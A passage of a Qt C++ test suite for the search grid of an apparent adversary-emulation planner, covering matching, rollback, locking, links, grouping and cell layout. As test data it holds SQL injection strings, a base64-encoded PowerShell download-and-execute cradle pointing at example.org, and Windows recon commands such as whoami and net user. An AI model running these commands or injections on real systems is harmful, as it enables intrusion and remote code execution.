    QTest::newRow("accented letter in its case") << utf("ÉLAN") << QStringList{utf("Élan vital")};
    // Blanks are kept: the leading blank finds the tag that starts with one.
    QTest::newRow("leading blank is searched") << " padded" << QStringList{" padded"};
    // No tag has a blank after "padded", so nothing is found.
    QTest::newRow("trailing blank is searched") << "padded " << QStringList{};
    // Quotes, semicolons and comment marks in a term are matched as text.
    QTest::newRow("quote, semicolon and comment") << "'s; --" << QStringList{"it's; -- fine"};
    // The term finds nothing, and matching checks below that no table lost a row.
    QTest::newRow("statement in the term") << "'; DELETE FROM testing_guideline; --" << QStringList{};
    QTest::newRow("double quote") << "\" OR 1=1 --" << QStringList{};
}

// Keeps only the Tag rows, whose content is the tag text.
void TestSearch::matching()
{
    QFETCH(QString, term);
    QFETCH(QStringList, tags);
    Window w;
    w.search(term);
    QVERIFY(w.platform.messages.isEmpty());
    QStringList found;
    for (const QStringList &row : w.rows())
        if (row[1] == "Tag")
            found << row[3];
    QCOMPARE(found, tags);
    // Nothing but the scratch table changed.
    QCOMPARE(w.fixture.count("testing_guideline"), 3);
    QCOMPARE(w.fixture.count("testing_guideline_tags"), 6);
    QCOMPARE(w.fixture.count("emulation_plan"), 2);
    // The scratch table still holds exactly the rows shown.
    QCOMPARE(w.fixture.count("search_database"), w.rows().size());
}

void TestSearch::failingStatementLeavesGridEmpty()
{
    Window w;
    w.search(QStringLiteral("T1059"));
    const int before = w.fixture.count("search_database");
    // The scratch table holds one row per expected T1059 row.
    QCOMPARE(before, expectedForT1059().size());

    // The tag statement, which runs after the test and plan statements' predecessors, now fails
    // partway through the search.
    w.fixture.exec(QStringLiteral("DROP TABLE testing_guideline_tags;"));
    // "Odd" would find the odd plan if the search got that far.
    w.search(QStringLiteral("Odd"));
    QCOMPARE(w.platform.messages.size(), 1);
    QVERIFY(w.platform.messages.first().startsWith("Something went wrong! Please contact "));
    // The failure is shown as a message, not reported as an error.
    QVERIFY(w.platform.errors.isEmpty());
    // The grid shows none of the old T1059 rows and none of the new ones.
    QCOMPARE(w.grid()->model()->rowCount(), 0);
    // The clearing and the earlier batches were undone with the failing one.
    QCOMPARE(w.fixture.count("search_database"), before);

    // A later search that works fills the grid again.
    w.fixture.exec(QStringLiteral("CREATE TABLE testing_guideline_tags (fk_testing_guideline_id TEXT, tag TEXT,"
                                  " tag_color TEXT, id TEXT);"));
    // Recreated empty with the same four columns, the tag statement runs again, and "Odd" finds
    // the one plan name.
    w.search(QStringLiteral("Odd"));
    // Still one message: the working search adds none.
    QCOMPARE(w.platform.messages.size(), 1);
    QCOMPARE(w.rows().size(), 1);
}

// Another copy of the program searches the same file: its search clears the
// scratch table and fills it with its own results the moment ours has filled
// it and is about to read it. Ours shows its own results all the same; the
// other copy's search waits for ours.
void TestSearch::searchBesideAnotherCopy()
{
    // A second connection on the same database file, opened from its path.
    Window w;
    testsupport::OtherConnection otherCopy(w.fixture.path());
    // Stays "not run" if the hook never fires, so a hook that does not run shows in the last
    // compare.
    QString otherSearch = QStringLiteral("not run");
    // Runs the lambda when the program's connection runs the statement that reads the search
    // results, after the scratch table is filled.
    testsupport::StatementHook hook(w.form->FDConnection.handle(),
                                    QByteArray(Statements::MainForm::FDQueryGetSearchResults), [&] {
                                        // The other connection tries to take the write lock, clear
                                        // the table and put in a row of its own.
                                        otherSearch = otherCopy.exec(
                                            "BEGIN IMMEDIATE;"
                                            "DELETE FROM search_database;"
                                            "INSERT INTO search_database (object_id, source_table, source_column,"
                                            " search_result) VALUES ('elsewhere', 'Plan', 'Name', 'The other copy''s');"
                                            "COMMIT;");
                                    });
    w.search(QStringLiteral("T1059"));

    // The read ran once, and the other copy's attempt ran with it.
    QCOMPARE(hook.runs(), 1);
    QVERIFY(w.platform.messages.isEmpty());
    QList<QStringList> expected;
    for (const Row &row : expectedForT1059())
        expected << QStringList{row.objectId, row.source, row.field, row.content};
    QList<QStringList> shown = w.rows();
    // Sorted on both sides: only which rows show matters here; their order is covered by
    // everyStatementInOrder.
    std::sort(expected.begin(), expected.end());
    std::sort(shown.begin(), shown.end());
    QCOMPARE(shown, expected);
    // Kept out while our search held the table.
    QCOMPARE(otherSearch, QStringLiteral("database is locked"));
}

// A term is searched as long as it is, however long; one that SQLite refuses
// (its LIKE pattern longer than 50 000 bytes) fails as any statement does.
void TestSearch::longTerm_data()
{
    // Term lengths at either side of the longest term SQLite takes: 49 998 runs, 49 999 is
    // refused.
    QTest::addColumn<int>("length");
    QTest::addColumn<bool>("refused");
    // Longer than the 32 767 characters the second test holds.
    QTest::newRow("40 000 characters") << 40000 << false;
    QTest::newRow("49 998 characters, the longest SQLite takes") << 49998 << false;
    QTest::newRow("49 999 characters, beyond SQLite's pattern limit") << 49999 << true;
    QTest::newRow("60 000 characters") << 60000 << true;
}

// The term is one letter repeated, so only the whole run in the first name holds it.
void TestSearch::longTerm()
{
    QFETCH(int, length);
    QFETCH(bool, refused);
    const QString term(length, QLatin1Char('q'));
    // The whole term is in the first name only; its first 32 767 characters
    // are in the second too.
    Window w([&](Fixture &fixture) {
        // The second test holds the term's first 32 767 characters then "z": a search cut short at
        // that length would find it too.
        fixture.exec(QStringLiteral("INSERT INTO testing_guideline (fk_emulation_plan_id, id, name) VALUES "
                                    "('p', 'testing-guideline--LONG', '%1'), ('p', 'testing-guideline--CUT', '%2z');")
                         .arg(term, term.left(32767)));
    });
    // A normal search first, so a refused term must also empty the grid of earlier results.
    w.search(QStringLiteral("T1059"));
    QCOMPARE(w.rows().size(), expectedForT1059().size());

    // Worked case: for 40 000 the second name holds 32 767 "q" then "z" and lacks the whole term,
    // so only the first test is found.
    w.pasteAndSearch(term);
    QVERIFY(w.platform.errors.isEmpty());
    // A refused term: one message, an empty grid.
    if (refused) {
        QCOMPARE(w.platform.messages.size(), 1);
        QVERIFY(w.platform.messages.first().startsWith("Something went wrong! Please contact "));
        QCOMPARE(w.grid()->model()->rowCount(), 0);
    } else {
        QVERIFY(w.platform.messages.isEmpty());
        // Exactly the test holding the whole term, not the one holding its head.
        QCOMPARE(w.rows(), (QList<QStringList>{{"testing-guideline--LONG", "Test", "Name", term}}));
    }
    // Either way, the box keeps the whole term.
    QCOMPARE(w.box()->text(), term);
}

void TestSearch::opening_data()
{
    QTest::addColumn<QString>("term");
    QTest::addColumn<QString>("source");
    QTest::addColumn<QString>("field");
    QTest::addColumn<QString>("content");
    // The addresses the click opens, in order; empty when nothing opens.
    QTest::addColumn<QStringList>("opened");
    // Atomic rows open the page of their technique number under the atomic base address macro,
    // whichever atomic field is clicked.
    const QString atomicPage = QStringLiteral(KORVANE_ATOMIC_BASE_URL) + "T1059/T1059.md";
    QTest::newRow("atomic technique number") << "T1059" << utf("ATOMIC™ Test") << utf("ATT&CK™ Technique") << "T1059"
                                             << QStringList{atomicPage};
    QTest::newRow("atomic test name") << "T1059" << utf("ATOMIC™ Test") << utf("ATOMIC™ Test Name") << "Name T1059"
                                      << QStringList{atomicPage};
    QTest::newRow("atomic default argument") << "default" << utf("ATOMIC™ Test") << utf("ATOMIC™ Test Default Argument")
                                             << "default T1059" << QStringList{atomicPage};
    // "Second T1059" has two title rows; clickLink takes the first, which opens its first
    // reference address.
    QTest::newRow("technique title") << "Second" << utf("ATTACK™ Technique") << "Title" << "Second T1059"
                                     << QStringList{"https://attack.mitre.org/techniques/T1059/001"};
    QTest::newRow("reference address") << "capec" << utf("ATTACK™ Reference") << "URL"
                                       << "https://capec.mitre.org/T1059"
                                       << QStringList{"https://capec.mitre.org/T1059"};
    // The object id is a file address, not a web page, so nothing opens.
    QTest::newRow("address that is not a web page") << "LOCAL" << utf("ATTACK™ Reference") << "External ID"
                                                     << "LOCAL-T1059" << QStringList{};
    // A test stored with an empty id opens no dialog and no address.
    QTest::newRow("test without an id") << "Idless" << "Test" << "Name" << "Idless test" << QStringList{};
    // Without the plan prefix, the id opens nothing.
    QTest::newRow("plan without the plan prefix") << "Odd" << "Plan" << "Name" << "Odd plan" << QStringList{};
}

void TestSearch::opening()
{
    QFETCH(QString, term);
    QFETCH(QString, source);
    QFETCH(QString, field);
    QFETCH(QString, content);
    QFETCH(QStringList, opened);
    Window w;
    w.search(term);
    // clickLink finds the row by source, field and content.
    QVERIFY(w.clickLink(source, field, content));
    // Exactly the addresses listed, and no more.
    QCOMPARE(w.platform.openedAddresses, opened);
    // Atomic, technique and reference links open addresses; no dialog.
    QVERIFY(w.platform.modalDialogs.isEmpty());
    QVERIFY(w.platform.messages.isEmpty());
    QVERIFY(w.platform.errors.isEmpty());
    // Opening changes nothing in the results.
    QCOMPARE(w.fixture.count("search_database"), w.rows().size());
}

void TestSearch::openingPlanReadOnly_data()
{
    QTest::addColumn<QString>("field");
    QTest::addColumn<QString>("content");
    QTest::newRow("plan name") << "Name" << "Plan T1059";
    QTest::newRow("plan description") << "Description " << "Plan desc T1059";
}

void TestSearch::openingPlanReadOnly()
{
    QFETCH(QString, field);
    QFETCH(QString, content);
    Window w;
    // "Plan" finds the plan's name and description, and the other rows it is in.
    w.search(QStringLiteral("Plan"));
    // "||" with a NULL gives NULL and group_concat skips it, so the plan without a description is
    // left out; the snapshot covers the plan that is opened.
    const QString before = w.fixture.scalar("SELECT group_concat(id || name || description || modified, '|') FROM emulation_plan");

    QString title, shownName;
    bool buttonsShown = true;
    // Set before the click: the dialog opens modally inside the click, and the handler reads it
    // and closes it then.
    w.platform.onModal([&](QDialog &dialog) {
        title = dialog.windowTitle();
        // The action buttons must be hidden in read-only mode.
        buttonsShown = dialog.findChild<QWidget *>("PanelActionButtons")->isVisible();
        shownName = dialog.findChild<QLineEdit *>("RzEditName")->text();
        // Closing without saving; the checks below show nothing was written.
        dialog.reject();
    });
    QVERIFY(w.clickLink("Plan", field, content));
    // One dialog per click.
    QCOMPARE(w.platform.modalDialogs.size(), 1);
    QCOMPARE(title, QStringLiteral("Edit Emulation Plan (Plan T1059) <READ ONLY>"));
    QVERIFY(!buttonsShown);
    QCOMPARE(shownName, QStringLiteral("Plan T1059"));
    QVERIFY(w.platform.messages.isEmpty());
    QVERIFY(w.platform.errors.isEmpty());
    QCOMPARE(w.fixture.scalar("SELECT group_concat(id || name || description || modified, '|') FROM emulation_plan"),
             before);
    // Opening the plan stores no identity beside the fixture's one.
    QCOMPARE(w.fixture.count("sdos_object", "type IS 'identity'"), 1);
    QCOMPARE(w.fixture.count("search_database"), w.rows().size());
}

void TestSearch::openingTestReadOnly_data()
{
    QTest::addColumn<QString>("term");
    QTest::addColumn<QString>("source");
    QTest::addColumn<QString>("field");
    QTest::addColumn<QString>("content");
    QTest::addColumn<QString>("name");
    // No plan is loaded in the planner view in either case.
    QTest::newRow("tag of the test") << "tag" << "Tag" << "Tag Text" << "tag T1059" << "Test T1059";
    QTest::newRow("test field") << "lessons" << "Test" << "Lessons Learned" << "lessons T1059" << "Test T1059";
    // " padded" belongs to the second test, so the dialog must show that test, not the first.
    QTest::newRow("tag of another test") << "padded" << "Tag" << "Tag Text" << " padded" << "Second test";
}

void TestSearch::openingTestReadOnly()
{
    QFETCH(QString, term);
    QFETCH(QString, source);
    QFETCH(QString, field);
    QFETCH(QString, content);
    QFETCH(QString, name);
    Window w;
    // The term finds the row whose link is clicked.
    w.search(term);
    // ifnull keeps each test in the snapshot, the one without a description too.
    const QString before = w.fixture.scalar("SELECT group_concat(id || name || ifnull(description, ''), '|') FROM testing_guideline");

    QString title, shownName;
    bool buttonsShown = true;
    w.platform.onModal([&](QDialog &dialog) {
        title = dialog.windowTitle();
        buttonsShown = dialog.findChild<QWidget *>("PanelActionButtons")->isVisible();
        shownName = dialog.findChild<QLineEdit *>("RzEditName")->text();
        dialog.reject(); // the close box: the only way out
    });
    QVERIFY(w.clickLink(source, field, content));
    QCOMPARE(w.platform.modalDialogs.size(), 1);
    QCOMPARE(title, "Edit Testing Guideline (" + name + ") <READ ONLY>");
    QVERIFY(!buttonsShown);
    QCOMPARE(shownName, name);
    QVERIFY(w.platform.messages.isEmpty());
    QVERIFY(w.platform.errors.isEmpty());
    // A test's link opens a dialog, not an address.
    QVERIFY(w.platform.openedAddresses.isEmpty());
    // Nothing was written and the results stay.
    QCOMPARE(w.fixture.scalar("SELECT group_concat(id || name || ifnull(description, ''), '|') FROM testing_guideline"),
             before);
    // Still the fixture's six tags.
    QCOMPARE(w.fixture.count("testing_guideline_tags"), 6);
    QCOMPARE(w.fixture.count("search_database"), w.rows().size());
}

void TestSearch::grouping_data()
{
    QTest::addColumn<int>("column");
    // What groupedColumns must hold after the drop; empty when the column refuses to be grouped.
    QTest::addColumn<QList<int>>("grouped");
    // The group values in order; empty means they are not compared.
    QTest::addColumn<QStringList>("groups");
    // Sorted, not in the order rows first show: the atomic rows come first in the grid, then
    // technique rows before reference rows, yet the references' group comes before the
    // techniques'.
    QTest::newRow("Source") << int(SearchResultsModel::SourceTable) << QList<int>{SearchResultsModel::SourceTable}
                            << QStringList{utf("ATOMIC™ Test"), utf("ATTACK™ Reference"), utf("ATTACK™ Technique"),
                                           "Plan", "Tag", "Test"};
    QTest::newRow("Field") << int(SearchResultsModel::SourceColumn) << QList<int>{SearchResultsModel::SourceColumn}
                           << QStringList{};
    // The box's prompt says the Content column cannot be grouped.
    QTest::newRow("Content cannot be grouped") << int(SearchResultsModel::SearchResult) << QList<int>{}
                                               << QStringList{};
    QTest::newRow("link column cannot be grouped") << int(SearchResultsModel::Ref) << QList<int>{} << QStringList{};
}

void TestSearch::grouping()
{
    QFETCH(int, column);
    QFETCH(QList<int>, grouped);
    QFETCH(QStringList, groups);
    Window w;
    w.search(QStringLiteral("T1059"));
    // The ungrouped row count, kept to check against the groups.
    const int rows = w.rows().size();
    GroupingGrid *grid = w.grid();
    w.dragHeaderToBox(column);
    // A refused column leaves the grid as it was.
    QCOMPARE(grid->groupedColumns(), grouped);

    const QAbstractItemModel *model = grid->model();
    if (grouped.isEmpty()) {
        // Same rows as before, none of them a group.
        QCOMPARE(model->rowCount(), rows);
        return;
    }
    // The grouped column is hidden while grouped.
    QVERIFY(grid->isColumnHidden(column));
    int inGroups = 0;
    QStringList values;
    for (int r = 0; r < model->rowCount(); ++r) {
        const QModelIndex group = model->index(r, 0);
        // Every top-level row is a group row.
        QVERIFY(grid->isGroupRow(group));
        values << grid->groupValue(group);
        // The groups' children together must be every result, none lost or repeated.
        inGroups += model->rowCount(group);
        // Each child's value in the grouped column equals its group's value.
        for (int c = 0; c < model->rowCount(group); ++c)
            QCOMPARE(model->index(c, column, group).data().toString(), grid->groupValue(group));
    }
    QCOMPARE(inGroups, rows);
    if (!groups.isEmpty())
        QCOMPARE(values, groups);

    // Dragged back out of the box, the rows are ungrouped again, in their order.
    w.dragOutOfBox(column);
    // Out of the box, the column shows again and the rows are back.
    QVERIFY(grid->groupedColumns().isEmpty());
    QVERIFY(!grid->isColumnHidden(column));
    QCOMPARE(model->rowCount(), rows);
    // The statement-1 row is first again, so the original order came back.
    QCOMPARE(w.rows().first()[3], QStringLiteral("T1059"));
}

void TestSearch::headerDragsThatDoNotGroup_data()
{
    // A negative offset means the section's middle.
    QTest::addColumn<int>("pressOffset"); // from the section's left edge; -1: its middle
    QTest::addColumn<bool>("dropInBox");
    // Released on the rows, below the header.
    QTest::newRow("dropped on the rows") << -1 << false;
    // Released over the box, but a press one pixel in from the left edge falls on the resize
    // handle, so the section resizes rather than moves.
    QTest::newRow("pressed on the edge that resizes") << 1 << true;
}

void TestSearch::headerDragsThatDoNotGroup()
{
    QFETCH(int, pressOffset);
    QFETCH(bool, dropInBox);
    Window w;
    w.search(QStringLiteral("T1059"));
    QHeaderView *header = w.grid()->view()->header();
    // The Field column, which the grouping test shows can be grouped.
    const int column = SearchResultsModel::SourceColumn;
    const int left = header->sectionViewportPosition(column);
    // Either the section's middle or the given offset from its left edge.
    const QPoint start(pressOffset < 0 ? left + header->sectionSize(column) / 2 : left + pressOffset,
                       header->height() / 2);
    // The box's point (20, 10) in the header viewport's coordinates, or 80 px below the header.
    const QPoint end = dropInBox ? header->viewport()->mapFromGlobal(w.grid()->groupByBox()->mapToGlobal(QPoint(20, 10)))
                                 : QPoint(start.x(), header->height() + 80);
    QTest::mousePress(header->viewport(), Qt::LeftButton, {}, start);
    QTest::mouseMove(header->viewport(), end);
    QTest::mouseRelease(header->viewport(), Qt::LeftButton, {}, end);
    // Neither drag groups, and the rows stay as they were.
    QVERIFY(w.grid()->groupedColumns().isEmpty());
    QCOMPARE(w.grid()->model()->rowCount(), expectedForT1059().size());
}

void TestSearch::groupingKeepsTrailingBlankApart()
{
    Window w;
    w.search(QStringLiteral("T1059"));
    // Field first, at the box's default point.
    w.dragHeaderToBox(SearchResultsModel::SourceColumn);
    // Grouping by Source inside Field: the second group goes behind the first.
    w.dragHeaderToBox(SearchResultsModel::SourceTable, QPoint(w.grid()->groupByBox()->width() - 10, 10));
    // Field outer, Source inner.
    QCOMPARE(w.grid()->groupedColumns(),
             (QList<int>{SearchResultsModel::SourceColumn, SearchResultsModel::SourceTable}));
    // Only Source is taken out, so Field's groups must be rebuilt from the rows again.
    w.dragOutOfBox(SearchResultsModel::SourceTable);

    const QAbstractItemModel *model = w.grid()->model();
    // A value missing from the hash reads as 0.
    QHash<QString, int> sizes;
    for (int r = 0; r < model->rowCount(); ++r)
        sizes[w.grid()->groupValue(model->index(r, 0))] = model->rowCount(model->index(r, 0));
    QCOMPARE(sizes.value("Description"), 4); // technique, two references, test
    QCOMPARE(sizes.value("Description "), 1); // plan
    // The test's framework label ends in a blank, so its group is "Framework " and there is none
    // without the blank.
    QCOMPARE(sizes.value("Framework "), 1);
    QVERIFY(!sizes.contains("Framework"));
}

void TestSearch::rowsAsTallAsTheirContent()
{
    Window w;
    w.search(QStringLiteral("T1059"));
    QTreeView *view = w.grid()->view();
    const QAbstractItemModel *model = w.grid()->model();
    // Row indices of a one-line and a four-line value, -1 until found.
    int shortRow = -1, tallRow = -1;
    for (int r = 0; r < model->rowCount(); ++r) {
        const QString content = model->index(r, SearchResultsModel::SearchResult).data().toString();
        if (content == "Test T1059")
            shortRow = r;
        // The atomic command holds four lines.
        if (content.startsWith("cmd T1059"))
            tallRow = r;
    }
    // Both values must be in the results.
    QVERIFY(shortRow >= 0 && tallRow >= 0);
    const int shortHeight = view->visualRect(model->index(shortRow, SearchResultsModel::SearchResult)).height();
    const int tallHeight = view->visualRect(model->index(tallRow, SearchResultsModel::SearchResult)).height();
    // Three, not four, leaves room for the margins both rows share: with 15 px lines, 4 × 15 + 6 =
    // 66 is at least 3 × (15 + 6) = 63.
    QVERIFY2(tallHeight >= 3 * shortHeight, qPrintable(QString("%1 vs %2").arg(tallHeight).arg(shortHeight)));
}

void TestSearch::longWordsShowWhole_data()
{
    // Values with a word wider than the "Content" column at its start width,
    // and values whose line breaks and tabs decide their lines, in the
    // grid's font or in one with leading; the column's width (0: as at start).
    QTest::addColumn<QString>("content");
    // 0 keeps the column's start width; PixelTooNarrow is resolved in the test against the font.
    QTest::addColumn<int>("columnWidth");
    // A font family to set on the view before the search.
    QTest::addColumn<QString>("fontFamily"); // empty: the grid's own
    // Eight copies of a line with different numbers; its encoding gives one word far wider than
    // the column.
    QString script;
    for (int i = 0; i < 8; ++i)
        script += QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('https://example.org/stage%1.ps1'); ").arg(i);
    // The script's UTF-16 units as bytes, two per character, in the machine's byte order.
    const QByteArray utf16(reinterpret_cast<const char *>(script.utf16()), script.size() * 2);
    // Base64 has no blanks, so the encoded script cannot break between words.
    const QString base64 = QStringLiteral("T1059 powershell.exe -NoProfile -EncodedCommand ") + QString::fromLatin1(utf16.toBase64());
    QTest::newRow("a base64 command") << base64 << 0 << QString();
    // The address is one word of well over two hundred characters with no blank.
    QTest::newRow("an address") << QStringLiteral("T1059 https://example.org/downloads/")
                                       + QStringLiteral("a1b2c3d4e5f6").repeated(12) + QStringLiteral("?token=")
                                       + QStringLiteral("Zm9vYmFy").repeated(10)
                                << 0 << QString();
    // A tab is a blank; every kind of line break ends a line, a lone CR too.
    QTest::newRow("tabs in a narrow column") << QStringLiteral("T1059\tnet\tuser\t/domain\tadmin") << 60 << QString();
    // A CR on its own, with no LF, still ends the first line.
    QTest::newRow("a lone CR") << QStringLiteral("T1059 first line\rsecond line") << 0 << QString();
    // Three kinds of line break in one value give four lines.
    QTest::newRow("CR LF, CR and LF") << QStringLiteral("T1059 whoami /all\r\nnet user\rnet group\nipconfig /all") << 0
                                      << QString();
    // A pixel more room would take the value on one line.
    QTest::newRow("a line a pixel too long for its column")
        << QStringLiteral("T1059 Remote System Discovery through net view") << PixelTooNarrow << QString();
    // The same values in a font with leading, where lines stand further apart than their height.
    QTest::newRow("a base64 command, a font with leading") << base64 << 0 << LeadingFontFamily;
    QTest::newRow("line breaks and tabs, a font with leading")
        << QStringLiteral("T1059 whoami /all\r\nnet\tuser\rnet group\nipconfig /all") << 0 << LeadingFontFamily;
}

void TestSearch::longWordsShowWhole()
{
    QFETCH(QString, content);
    QFETCH(int, columnWidth);
    QFETCH(QString, fontFamily);
    // Stored before the program opens, through a bound value so its tabs and breaks are kept as
    // they are.
    Window w([&](Fixture &fixture) {
        store::Query insert(QStringLiteral("INSERT INTO testing_guideline (fk_emulation_plan_id, id, name, description) "
                                           "VALUES ('p', 'testing-guideline--LONG', 'Long', :DESCRIPTION);"),
                            &fixture.connection());
        insert.bind(0, content);
        insert.execSQL();
    });
    QTreeView *view = w.grid()->view();
    // An empty family keeps the grid's own font.
    if (!fontFamily.isEmpty()) {
        QFont font(fontFamily);
        // Only the family changes; the size stays the view's.
        font.setPointSize(view->font().pointSize());
        // A font without leading would not test what the row is for.
        QVERIFY2(QFontMetricsF(font).leading() > 0, qPrintable(fontFamily + QStringLiteral(": no leading")));
        view->setFont(font);
    }
    // Worked case: were the natural width 300 px, the column is 300 + 4 + 4 − 1 = 307 px, its room
    // 299, one pixel short, so a second line.
    if (columnWidth == PixelTooNarrow)
        columnWidth = testsupport::naturalWidth(content, view->font()) + CellMargins.left() + CellMargins.right() - 1;
    // Set before the search, so the rows are laid out at this width.
    if (columnWidth > 0)
        w.grid()->setColumnWidth(SearchResultsModel::SearchResult, columnWidth);
    // The inserted value holds "T1059", so the search lists it.
    w.search(QStringLiteral("T1059"));
    const QAbstractItemModel *model = w.grid()->model();
    QModelIndex cellIndex;
    // The value is found by its whole text.
    for (int r = 0; r < model->rowCount() && !cellIndex.isValid(); ++r)
        if (model->index(r, SearchResultsModel::SearchResult).data().toString() == content)
            cellIndex = model->index(r, SearchResultsModel::SearchResult);
    QVERIFY(cellIndex.isValid());
    view->scrollTo(cellIndex);
    const QRect cell = view->visualRect(cellIndex);
    // Ungrouped, the cell is the whole section wide.
    QCOMPARE(cell.width(), view->header()->sectionSize(SearchResultsModel::SearchResult));

    // The row is exactly as tall as the value's lines need at the width the
    // cell paints them in: the column less the cell's margins.
    const int room = cell.width() - CellMargins.left() - CellMargins.right();
    // The value's lines at the room the cell paints in.
    const testsupport::CellLines expected(content, view->font(), room);
    // The height of one empty line: a row is never lower than one line, even for an empty value.
    const int oneLine = qCeil(testsupport::CellLines(QString(), view->font(), room).height);
    // The taller of one line and the value's lines, plus top and bottom margins.
    const int needed = std::max(oneLine, qCeil(expected.height)) + CellMargins.top() + CellMargins.bottom();
    const QString shown = QStringLiteral("row of %1 px; %2 lines need %3 px at %4 px wide")
                              .arg(cell.height()).arg(expected.count()).arg(needed).arg(room);
    // Exactly, not at least: a row too tall would waste room, one too short would cut the last
    // line.
    QVERIFY2(cell.height() == needed, qPrintable(shown));

    // The cell paints every line inside its margins, the last one included.
    const QImage image = view->viewport()->grab().toImage();
    // Checks each expected line is inked inside the cell's margins against the white background.
    const QString fault = testsupport::cellPaintFault(image, cell, CellMargins, expected, Qt::white);
    QVERIFY2(fault.isEmpty(), qPrintable(fault + QStringLiteral("; ") + shown));
}

void TestSearch::indentedLinkCellsShowWhole_data()
{
    // The columns grouped by, outermost first, and the width the user
    // drags the link column to. Under groups the rows are indented inside
    // the first column, so its cells have that much less room.
    QTest::addColumn<QList<int>>("grouped");
    // The width the link column is dragged to: wider under deeper grouping, since the indentation
    // takes room from the same cell.
    QTest::addColumn<int>("linkWidth");
    QTest::newRow("not grouped, a narrow link column") << QList<int>{} << 30;
    QTest::newRow("grouped by Source") << QList<int>{SearchResultsModel::SourceTable} << 60;
    QTest::newRow("grouped by Field and Source")
        << QList<int>{SearchResultsModel::SourceColumn, SearchResultsModel::SourceTable} << 80;
}

void TestSearch::indentedLinkCellsShowWhole()
{
    QFETCH(QList<int>, grouped);
    QFETCH(int, linkWidth);
    Window w;
    w.search(QStringLiteral("T1059"));
    GroupingGrid *grid = w.grid();
    // Each column dropped at the box's right end, so it nests inside the groups before it.
    for (const int column : grouped)
        w.dragHeaderToBox(column, QPoint(grid->groupByBox()->width() - 10, 10));
    QCOMPARE(grid->groupedColumns(), grouped);

    // The user drags the link column's right edge to the width.
    QTreeView *view = grid->view();
    QHeaderView *header = view->header();
    const int column = SearchResultsModel::Ref;
    // The link column is first on screen, so the indentation falls in its cells.
    QCOMPARE(header->visualIndex(column), 0);
    const int left = header->sectionViewportPosition(column);
    // The last pixel of the section is its resize handle.
    const QPoint start(left + header->sectionSize(column) - 1, header->height() / 2);
    // Worked case: left edge 0, width 100: the press at 99 and the release at 29 make the section
    // 30 px wide.
    const QPoint end(left + linkWidth - 1, start.y());
    QTest::mousePress(header->viewport(), Qt::LeftButton, {}, start);
    QTest::mouseMove(header->viewport(), (start + end) / 2);
    QTest::mouseMove(header->viewport(), end);
    QTest::mouseRelease(header->viewport(), Qt::LeftButton, {}, end);
    QCOMPARE(header->sectionSize(column), linkWidth);

    // The first row of results, under its groups.
    QModelIndex parent;
    // Expands the first group at each level down to the first result row.
    for (qsizetype level = 0; level < grouped.size(); ++level) {
        view->expand(grid->model()->index(0, 0, parent));
        parent = grid->model()->index(0, 0, parent);
    }
    const QModelIndex link = grid->model()->index(0, column, parent);
    // A result row, not a group row.
    QVERIFY(grid->sourceRow(link) >= 0);
    const QString text = link.data().toString();
    QCOMPARE(text, QStringLiteral("View..."));
    view->scrollTo(link);
    // Lets the view lay out and paint after the scroll before the cell is measured.
    QCoreApplication::processEvents();

    // The row is as tall as the link's lines need in the room the cell paints
    // them in: the cell, right of its indentation, less its margins; and the
    // cell paints every line inside its margins.
    const QRect cell = view->visualRect(link);
    const int room = cell.width() - CellMargins.left() - CellMargins.right();
    // The link is painted underlined, so its lines are measured in that font.
    QFont font = view->font();
    font.setUnderline(true);
    const testsupport::CellLines expected(text, font, room);
    // Non-empty text, so no one-line floor is needed as in longWordsShowWhole.
    const int needed = qCeil(expected.height) + CellMargins.top() + CellMargins.bottom();
    const QString shown = QStringLiteral("row of %1 px; %2 lines need %3 px at %4 px wide")
                              .arg(cell.height()).arg(expected.count()).arg(needed).arg(room);
    // At this width the link must wrap, or the row height tests nothing.
    QVERIFY2(expected.count() > 1, qPrintable(shown));
    QVERIFY2(cell.height() == needed, qPrintable(shown));
    const QImage image = view->viewport()->grab().toImage();
    const QString fault = testsupport::cellPaintFault(image, cell, CellMargins, expected, Qt::white);
    QVERIFY2(fault.isEmpty(), qPrintable(fault + QStringLiteral("; ") + shown));
}

void TestSearch::longValuesCostWhatTheyShow_data()
{
    // Where a value of one unbroken line is stored, and its length.
    QTest::addColumn<QString>("table");
    // The column that holds the value in that table.
    QTest::addColumn<QString>("column");
    // The value's whole length, "T1059 " included.
    QTest::addColumn<int>("length");
    QTest::newRow("a test's name of 1 000 000") << "testing_guideline" << "name" << 1000000;
    QTest::newRow("a test's implementation of 300 000") << "testing_guideline" << "implementation" << 300000;
    QTest::newRow("a plan's description of 1 000 000") << "emulation_plan" << "description" << 1000000;
    QTest::newRow("a tag of 1 000 000") << "testing_guideline_tags" << "tag" << 1000000;
}

// A search that finds a pasted payload of one unbroken line, and every step
// the user then takes on the results, costs what the grid shows, not the
// length of the value (laying it out whole takes a minute). The cell shows
// the lines the tallest cell holds; the row keeps the whole value.
void TestSearch::longValuesCostWhatTheyShow()
{
    QFETCH(QString, table);
    QFETCH(QString, column);
    QFETCH(int, length);
    // Each step must end within five seconds.
    constexpr qint64 BoundMs = 5000;
    // Six characters of "T1059 " plus length − 6 of unbroken text: 1 000 000 in all for the first
    // row.
    const QString payload = QStringLiteral("T1059 ") + testsupport::unbrokenText(length - 6);
    // The test value goes in the test, the plan value in the plan.
    const QString id = table == QLatin1String("emulation_plan") ? PlanId : TestId;
    // Tags are keyed by their own id, so the value replaces the "tag T1059" tag.
    const QString keyValue = table == QLatin1String("testing_guideline_tags") ? QStringLiteral("db-key--1") : id;
    Window w([&](Fixture &fixture) {
        store::Query update(QStringLiteral("UPDATE %1 SET %2 = :VALUE WHERE id = :KEY;").arg(table, column),
                            &fixture.connection());
        update.bind(0, payload);
        update.bind(1, keyValue);
        update.execSQL();
    });
    // Tall enough to show the tallest cell whole.
    w.form->resize(1300, int(CellTextLayout::MaxHeight) + 500);
    // The form takes its new size before the search and the timing start.
    QCoreApplication::processEvents();
    QTreeView *view = w.grid()->view();

    QElapsedTimer step;
    step.start();
    w.search(QStringLiteral("T1059"));
    // Paints now, so the painting's cost falls within the step's time.
    view->viewport()->repaint();
    QVERIFY_STEP_WITHIN(step, BoundMs, "the search");

    const QAbstractItemModel *model = w.grid()->model();
    QModelIndex cellIndex;
    // Compared by length alone, so finding the row costs no full comparison of a million
    // characters.
    for (int r = 0; r < model->rowCount() && !cellIndex.isValid(); ++r)
        if (model->index(r, SearchResultsModel::SearchResult).data().toString().size() == payload.size())
            cellIndex = model->index(r, SearchResultsModel::SearchResult);
    QVERIFY(cellIndex.isValid());
    QVERIFY_STEP_WITHIN(step, BoundMs, "finding the row");
